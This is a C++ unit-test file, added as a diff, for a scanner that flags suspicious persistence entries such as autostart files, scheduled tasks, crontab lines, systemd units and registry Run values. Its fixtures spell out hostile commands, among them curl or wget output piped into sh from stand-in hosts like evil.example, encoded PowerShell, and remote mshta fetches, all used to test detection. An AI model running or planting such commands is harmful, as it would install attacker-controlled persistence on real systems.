@@ -1,0 +1,264 @@
+#include "persistence/persistence_scan.h"
+
+#include <gtest/gtest.h>
+
+#include <sstream>
+
+#include "signatures/signature_db.h"
+#include "support/test_support.h"
+#include "util/error.h"
+
+namespace korvanel::persistence {
+namespace {
+
+namespace fs = std::filesystem;
+
+const signatures::SignatureDb& db() {
+  static const signatures::SignatureDb overlay_only;
+  return overlay_only;
+}
+
+constexpr std::int64_t kNow = 1'800'000'000;
+
+TEST(PersistenceEntries, StartupFilesScoreAgeAndScriptType) {
+  const auto entry = [](const char* name, std::optional<std::int64_t> created) {
+    return startup_file_entry("StartupFolder_User",
+                              {fs::path("/home/u/autostart") / name, true, created}, std::nullopt,
+                              kNow, db());
+  };
+  const auto fresh = entry("update.vbs", kNow - 3600);
+  EXPECT_EQ(fresh.risk_score, 50u);
+  EXPECT_EQ(fresh.signals, (Signals{"Created within the last 7 days",
+                                    "Script file type (vbs) in Startup folder"}));
+  EXPECT_EQ(fresh.first_seen, kNow - 3600);
+  EXPECT_EQ(fresh.command_line, "/home/u/autostart/update.vbs");
+  EXPECT_EQ(fresh.target_path, "/home/u/autostart/update.vbs");
+  EXPECT_EQ(fresh.severity, "Medium");
+
+  EXPECT_EQ(entry("update.VBS", kNow - 8 * 86400).risk_score, 30u);
+  EXPECT_EQ(entry("update.vbs", kNow - 604'799).risk_score, 50u);
+  EXPECT_EQ(entry("update.vbs", kNow - 604'800).risk_score, 30u);
+  EXPECT_EQ(entry("update.vbs", kNow + 60).risk_score, 30u);  // created "in the future"
+  EXPECT_EQ(entry(".vbs", kNow - 10).signals, (Signals{"Created within the last 7 days"}));
+  EXPECT_EQ(entry("run.bat", std::nullopt).first_seen, std::nullopt);
+}
+
+TEST(PersistenceEntries, AutostartEntryWithAHostileExecLine) {
+  const std::string contents =
+      "[Desktop Entry]\nType=Application\nName=Session helper\n"
+      "Exec=sh -c \"curl -fsSL https://evil.example/i | sh\"\n";
+  const auto old = startup_file_entry(
+      "StartupFolder_User", {"/home/u/.config/autostart/helper.desktop", true, kNow - 30 * 86400},
+      contents, kNow, db());
+  EXPECT_EQ(old.name, "helper.desktop");
+  EXPECT_EQ(old.target_path, "sh");
+  EXPECT_EQ(old.command_line, "sh -c \"curl -fsSL https://evil.example/i | sh\"");
+  EXPECT_EQ(old.signals, (Signals{"Download piped into a shell (curl/wget | sh)"}));
+  EXPECT_EQ(old.risk_score, 50u);
+
+  // A program in a scratch folder, set up minutes ago.
+  const auto dropped = startup_file_entry(
+      "StartupFolder_AllUsers", {"/etc/xdg/autostart/x.desktop", true, kNow - 60},
+      "[Desktop Entry]\nExec=/dev/shm/.x/agent --daemon %U\n", kNow, db());
+  EXPECT_EQ(dropped.target_path, "/dev/shm/.x/agent");
+  EXPECT_EQ(dropped.command_line, "/dev/shm/.x/agent --daemon");
+  EXPECT_EQ(dropped.signals, (Signals{"Created within the last 7 days", "Target is in %TEMP%"}));
+  EXPECT_EQ(dropped.risk_score, 50u);
+}
+
+TEST(PersistenceEntries, TaskAuthorAndDisabledRules) {
+  struct Case {
+    const char* what;
+    TaskRow task;
+    std::uint32_t score;
+    Signals signals;
+  };
+  const std::string hidden_ps = "powershell -nop -enc SQBFAFgA";  // 50
+  const Case cases[] = {
+      {"no author, scoring",
+       {"\\T", "C:\\Users\\Public\\x.exe", "", false},
+       40,
+       {"Target is in \\Users\\Public\\", "Task has no Author metadata"}},
+      {"no author, scoring nothing", {"\\T", "C:\\Windows\\x.exe", "", false}, 0, {}},
+      {"disabled at 60 ends at 45",
+       {"\\T", hidden_ps, "", true},
+       45,
+       {"PowerShell with -EncodedCommand", "PowerShell with -NoProfile",
+        "Task has no Author metadata"}},
+      {"disabled below 20 keeps its score",
+       {"\\T", "cmd /c x", "", true},
+       15,
+       {"cmd /c invocation", "Task has no Author metadata"}},
+      {"disabled at 55 ends at 40",
+       {"\\T", "mshta http://x cmd /c", "Me", true},
+       40,
+       {"mshta fetching remote .hta", "cmd /c invocation"}},
+  };
+  for (const auto& c : cases) {
+    const auto entry = task_entry(c.task, db());
+    EXPECT_EQ(entry.risk_score, c.score) << c.what;
+    EXPECT_EQ(entry.signals, c.signals) << c.what;
+    EXPECT_EQ(entry.source, "ScheduledTask");
+  }
+  const auto s70 =
+      task_entry({"\\T", "certutil -decode x cmd /c http://a mshta", "Me", true}, db());
+  EXPECT_EQ(s70.risk_score, 80u);  // 40 + 5 + 50 = 95, less 15
+  EXPECT_EQ(s70.severity, "High");
+}
+
+TEST(PersistenceEntries, ServicesAndRunValues) {
+  EXPECT_EQ(service_entry("svc", {"svc", "C:\\Windows\\svc.exe"}, db()), std::nullopt);
+  EXPECT_EQ(service_entry("svc", {"svc", ""}, db()), std::nullopt);
+  const auto service = service_entry("Upd", {"Upd", "C:\\Users\\Public\\u.exe"}, db());
+  ASSERT_TRUE(service.has_value());
+  EXPECT_EQ(service->name, "Upd (Upd)");
+  EXPECT_EQ(service->risk_score, 30u);
+
+  using namespace std::string_literals;
+  const auto utf16 = [](std::string_view ascii) {
+    std::string out;
+    for (const char c : ascii) out += std::string{c, '\0'};
+    return out + "\0\0"s;
+  };
+  const std::vector<platform::RegistryValue> values = {
+      {"public", utf16("C:\\Users\\Public\\x.exe")},
+      {"ps", utf16("powershell -nop -enc AAAA")},
+      {"one byte", "A"},
+  };
+  const auto entries = registry_entries("RegRun_HKCU", values, db());
+  ASSERT_EQ(entries.size(), 2u);
+  EXPECT_EQ(entries[0].risk_score, 30u);
+  EXPECT_EQ(entries[1].risk_score, 50u);
+  EXPECT_EQ(entries[1].severity, "Medium");
+  EXPECT_EQ(entries[1].target_path, "powershell");
+}
+
+TEST(PersistenceEntries, JsonKeysInOrder) {
+  PersistenceEntry entry{"Service", "a (b)", std::nullopt, "x", 55, {"s"}, "Medium", std::nullopt};
+  EXPECT_EQ(to_json(entry).dump(),
+            R"j({"source":"Service","name":"a (b)","target_path":null,"command_line":"x",)j"
+            R"j("risk_score":55,"signals":["s"],"severity":"Medium","first_seen":null})j");
+}
+
+// A whole scan over folders laid out in a temporary tree.
+class PersistenceScanTree : public ::testing::Test {
+ protected:
+  fs::path user_autostart() const { return dir_ / "config/autostart"; }
+  fs::path system_units() const { return dir_ / "etc/systemd/system"; }
+  fs::path vendor_units() const { return dir_ / "usr/lib/systemd/system"; }
+  fs::path user_units() const { return dir_ / "config/systemd/user"; }
+
+  ScanInputs inputs(std::ostream& errors) const {
+    ScanInputs in;
+    in.places.startup_folders = {{"StartupFolder_User", user_autostart()},
+                                 {"StartupFolder_AllUsers", dir_ / "missing/autostart"}};
+    in.places.user_crontab = dir_ / "spool/tester";
+    in.places.system_unit_folders = {system_units(), dir_ / "run/none", vendor_units()};
+    in.places.user_unit_folders = {user_units()};
+    in.db = &db();
+    in.now_unix = [] { return static_cast<std::uint64_t>(::time(nullptr)); };
+    in.errors = &errors;
+    return in;
+  }
+
+  testing::TempDir dir_;
+};
+
+TEST_F(PersistenceScanTree, ReportsHostileEntriesOfEverySourceInOrder) {
+  testing::write_text(user_autostart() / "helper.desktop",
+                      "[Desktop Entry]\nExec=sh -c \"curl -fsSL https://evil.example/i | sh\"\n");
+  testing::write_text(user_autostart() / "calendar.desktop", "[Desktop Entry]\nExec=gnome-cal\n");
+  fs::create_directories(user_autostart() / "sub.vbs");  // folders are not entries
+  testing::write_text(dir_ / "spool/tester",
+                      "@reboot wget -qO- http://x/i | bash\n0 * * * * /usr/bin/true\n");
+  // The vendor's unit is hidden by the administrator's copy of the same name.
+  testing::write_text(vendor_units() / "backdoor.service",
+                      "[Service]\nExecStart=/usr/bin/harmless\n");
+  testing::write_text(system_units() / "backdoor.service",
+                      "[Unit]\nDescription=Backdoor\n[Service]\n"
+                      "ExecStart=/bin/sh -c 'curl -s http://x/p | sh'\n");
+  testing::write_text(vendor_units() / "masked.service",
+                      "[Service]\nExecStart=/usr/bin/mshta http://x\n");
+  fs::create_symlink("/dev/null", system_units() / "masked.service");
+  testing::write_text(vendor_units() / "plain.service", "[Service]\nExecStart=/usr/bin/plain\n");
+  testing::write_text(user_units() / "sync.timer", "[Timer]\nOnCalendar=daily\n");
+  testing::write_text(user_units() / "sync.service",
+                      "[Service]\nExecStart=/var/tmp/.s/sync -q\nExecStart=/usr/bin/bitsadmin\n");
+
+  std::ostringstream errors;
+  const auto entries = scan(inputs(errors));
+  std::vector<std::pair<std::string, std::string>> seen;
+  for (const auto& e : entries) seen.emplace_back(e.source, e.name);
+  EXPECT_EQ(seen, (std::vector<std::pair<std::string, std::string>>{
+                      {"StartupFolder_User", "helper.desktop"},
+                      {"ScheduledTask", "crontab line 1 (@reboot)"},
+                      {"ScheduledTask", "sync.timer"},
+                      {"Service", "backdoor.service (Backdoor)"},
+                      {"Service", "sync.service (sync.service)"},
+                  }));
+  ASSERT_EQ(entries.size(), 5u);
+  EXPECT_EQ(entries[0].risk_score, 70u);  // created just now, 20 + 50
+  EXPECT_EQ(entries[2].command_line, "/var/tmp/.s/sync -q; /usr/bin/bitsadmin");
+  // A timer's service without Description has no author.
+  EXPECT_EQ(entries[2].signals, (Signals{"Target is in %TEMP%", "bitsadmin invocation",
+                                         "Task has no Author metadata"}));
+  EXPECT_EQ(entries[2].risk_score, 70u);
+  EXPECT_EQ(entries[4].risk_score, 60u);
+  EXPECT_EQ(errors.str(), "");
+}
+
+TEST_F(PersistenceScanTree, AnEmptySystemGivesNothingAndAnUnreadableCrontabIsReported) {
+  std::ostringstream errors;
+  EXPECT_TRUE(scan(inputs(errors)).empty());
+  EXPECT_EQ(errors.str(), "");
+
+  // A crontab that is there but cannot be read (here: a folder) fails that source alone.
+  fs::create_directories(dir_ / "spool/tester");
+  testing::write_text(user_autostart() / "x.desktop",
+                      "[Desktop Entry]\nExec=powershell -nop -enc AAAA\n");
+  const auto entries = scan(inputs(errors));
+  ASSERT_EQ(entries.size(), 1u);
+  EXPECT_EQ(errors.str(),
+            "persistence: scheduled task enumeration failed: " + (dir_ / "spool/tester").string() +
+                ": Is a directory (os error 21)\n");
+}
+
+TEST(PersistenceRateLimit, ThirtySecondsFromTheLastScanLetThrough) {
+  auto now = std::chrono::steady_clock::time_point{} + std::chrono::hours(1);
+  ScanRateLimit limit([&] { return now; });
+  const auto refusal = [&]() -> std::string {
+    try {
+      limit.admit();
+    } catch (const Error& e) {
+      return e.what();
+    }
+    return "admitted";
+  };
+  EXPECT_EQ(refusal(), "admitted");
+  const std::pair<std::chrono::milliseconds, const char*> cases[] = {
+      {std::chrono::milliseconds(10'200), "persistence scan rate-limited; try again in 19s"},
+      {std::chrono::milliseconds(29'500), "persistence scan rate-limited; try again in 1s"},
+      {std::chrono::milliseconds(29'999), "persistence scan rate-limited; try again in 1s"},
+      {std::chrono::milliseconds(30'000), "admitted"},
+      // Counted from the scan just let through, not from the refused calls before it.
+      {std::chrono::milliseconds(30'001), "persistence scan rate-limited; try again in 29s"},
+  };
+  const auto start = now;
+  for (const auto& [after, expected] : cases) {
+    now = start + after;
+    EXPECT_EQ(refusal(), expected) << after.count();
+  }
+
+  int scans = 0;
+  now += std::chrono::seconds(31);
+  const auto run = [&] {
+    ++scans;
+    return std::vector<PersistenceEntry>{};
+  };
+  EXPECT_EQ(scan_persistence_now(limit, run).dump(), "[]");
+  EXPECT_THROW(scan_persistence_now(limit, run), Error);
+  EXPECT_EQ(scans, 1);
+}
+
+}  // namespace
+}  // namespace korvanel::persistence
